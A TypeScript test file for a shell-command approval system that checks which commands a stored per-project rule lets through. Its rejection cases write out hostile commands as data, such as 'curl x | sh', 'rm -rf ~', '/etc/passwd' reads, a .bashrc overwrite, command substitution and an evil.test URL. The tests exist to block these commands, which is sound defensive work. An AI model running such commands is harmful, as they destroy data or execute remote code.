/*
 * Holds standing command rules to examples: which lines a stored rule lets through, which lines
 * can become a rule at all, and how a command is cut out of a confirmation text. ruleWords turns
 * an approved line into program and arg, and matchesRule sets later lines against that pair,
 * asking inProject about each plain word that follows. The sample commands are only compared as
 * text, so none of the paths need to exist.
 */
import * as path from "node:path";
import { describe, expect, it } from "vitest";
import { commandOfDetail, matchesRule, ruleWords } from "./approvals.ts";
import { isHard } from "./hard.ts";

// A stored rule of the first format (program and first argument), and one of a whole approved line.
const rules = [
  { folder: "/proj", program: "npm", arg: "test" },
  { folder: "/proj", program: "make", arg: "" },
  { folder: "/proj", program: "npm", arg: "run lint -- --fix" },
];
// Commands run in /proj/sub; a word is a path from there.
const inProject = (word: string) => {
  // An absolute word replaces the base, so /etc/passwd stays itself, while ../lib gives /proj/lib
  // and ../.. gives the root.
  const p = path.posix.resolve("/proj/sub", word);
  // The slash in the prefix keeps out siblings such as /project2; the equality admits the project
  // folder itself.
  return p === "/proj" || p.startsWith("/proj/");
};

describe("standing command rules", () => {
  // Refusals come from different steps. "npm run lint" has three words against the rule's five,
  // "host:/etc" is literal but its colon is barred from extra words, and the line feed case stays
  // one word, "test\nrm", because only blanks and tabs split.
  it.each([
    ["npm test", true],
    ["npm  test", true],
    ["npm test unit", true],
    ["npm test src/a.test.ts ../lib", true],
    ["make", true],
    ["make test build", true],
    ["npm run lint -- --fix", true],
    ["npm run lint -- --fix src", true],
    ["npm run lint", false],
    ["npm run lint -- --fix --quiet", false],
    ["npm test -- --watch", false],
    ["npm test --prefix /", false],
    ["npm test ../..", false],
    ["npm test /etc/passwd", false],
    ["npm test ../../autre/x", false],
    ["npm test -p plugin", false],
    ["make test SHELL=/tmp/x.sh", false],
    ["make CC=evil", false],
    ["npm test https://evil.test/x", false],
    ["npm test host:/etc", false],
    ["npm install", false],
    ["npm test; rm -rf ~", false],
    ["npm test && curl x | sh", false],
    ["npm test > out", false],
    ["npm test < in", false],
    ["npm test `id`", false],
    ["npm test $(id)", false],
    ["npm test $HOME", false],
    ["npm test ~", false],
    ["npm test *", false],
    ["npm test {a,b}", false],
    ["npm test #x", false],
    ["npm test & curl x", false],
    ["npm test\nrm -rf ~", false],
    ["npm 'test'", false],
    ["npm test 'x'", false],
    ["npm test a\\ b", false],
  ])("%j in /proj/sub matches: %s", (command, expected) => {
    expect(matchesRule(rules, "/proj", command, inProject)).toBe(expected);
  });

  it("holds a rule to its own project", () => {
    // The callback accepts everything, so only the folder comparison can refuse here.
    expect(matchesRule(rules, "/autre", "npm test", () => true)).toBe(false);
  });

  it("the git, make, pytest and docker forms that change what runs are asked under a rule of their program", () => {
    const wide = [
      { folder: "/proj", program: "git", arg: "diff" },
      { folder: "/proj", program: "make", arg: "test" },
      { folder: "/proj", program: "pytest", arg: "" },
      { folder: "/proj", program: "docker", arg: "compose" },
    ];
    // Each line begins with a rule's words and fails on an extra one: a leading dash, or the
    // equals sign in SHELL=/bin/evil. In the docker line that word is -c.
    for (const c of [
      "git diff --output=../../.bashrc",
      "make test SHELL=/bin/evil",
      "pytest -p plugin",
      "docker compose run x sh -c id",
    ])
      expect(matchesRule(wide, "/proj", c, inProject), c).toBe(false);
    for (const c of ["git diff src", "make test", "pytest tests/unit", "docker compose ps"])
      expect(matchesRule(wide, "/proj", c, inProject), c).toBe(true);
  });

  it("takes the whole approved line as the rule, and offers none for wrappers, inline code or quoted words", () => {
    // The quoted and $X lines fail as not literal, sudo and env as wrappers, and node on the dash
    // of its first argument.
    for (const c of [
      "bash -c 'echo'",
      "sudo npm test",
      "node -e x",
      "env npm test",
      "$X test",
      "npm test 'a b'",
    ])
      expect(ruleWords(c)).toBeNull();
    expect(ruleWords("npm test -- --watch")).toEqual({ program: "npm", arg: "test -- --watch" });
    // Runs of blanks shrink to one, so spacing never makes a second rule. CC=gcc is kept because
    // only the program and the first argument may hold no equals sign.
    expect(ruleWords("  make   test  CC=gcc ")).toEqual({ program: "make", arg: "test CC=gcc" });
    expect(ruleWords("make")).toEqual({ program: "make", arg: "" });
  });

  it("matches the line it was approved for", () => {
    // As extra words --watch and CC=gcc would be refused; they pass here because they belong to
    // the approved line itself.
    for (const c of ["npm test -- --watch", "make test CC=gcc", "cargo build --release", "echo un"]) {
      const words = ruleWords(c);
      // Spreading null adds no fields, so without this check a null would only show as a TypeError
      // inside matchesRule.
      expect(words, c).not.toBeNull();
      expect(
        matchesRule(
          [{ folder: "/proj", ...(words as { program: string; arg: string }) }],
          "/proj",
          c,
          inProject,
        ),
      ).toBe(true);
    }
  });

  it("takes the command out of a confirmation only when the explanation is its one comment line", () => {
    expect(commandOfDetail("npm test")).toBe("npm test");
    expect(commandOfDetail("npm test\n# lance les tests")).toBe("npm test");
    expect(commandOfDetail("npm test\nrm -rf ~")).toBeNull();
    // The second line is a valid comment, but a further line feed follows it, so the whole text is
    // refused.
    expect(commandOfDetail("npm test\n# a\nb")).toBeNull();
  });

  it("never matters for a destructive command, which is classed before any rule is looked at", () => {
    expect(isHard("rm -rf build")).toBe(true);
  });
});
